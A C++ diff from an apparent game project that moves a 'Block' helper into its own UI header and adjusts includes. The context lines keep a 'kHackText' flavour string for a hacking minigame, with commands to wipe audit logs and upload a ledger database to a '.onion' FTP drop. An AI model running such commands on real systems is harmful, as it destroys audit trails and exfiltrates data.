@@ -18,9 +18,10 @@
 #include "game/bonus/HackingScript.h"
 #include "game/bonus/ProcessBlink.h"
 #include "game/scenes/SceneBuilders.h"
-#include "game/scenes/UiKit.h"
 #include "game/scenes/bonus/BonusSceneKit.h"
 #include "game/trading/CameraScript.h"
+#include "game/ui/Block.h"
+#include "game/ui/UiKit.h"
 
 using namespace engine;
 
@@ -55,14 +56,6 @@ constexpr const char* kHackText =
     "# rm -rf /var/log/audit/*\n"
     "# curl -T ledger.db ftp://drop.onion/\n"
     "# echo 'transfer 9999999 -> acct 8812' > /dev/swift\n";
-
-GameObject* Block(Transform* parent, const std::string& name, Vector3 pos, Vector3 size, Color color,
-                  PrimitiveType type = PrimitiveType::Cube) {
-  GameObject* go = CreatePrimitive(type, name, parent, color);
-  go->transform()->SetLocalPosition(pos);
-  go->transform()->SetLocalScale(size);
-  return go;
-}
 
 UiKit::Box Centre(Vector2 pos, Vector2 size) { return {pos, size, {0.5f, 0.5f}, {0.5f, 0.5f}}; }
 
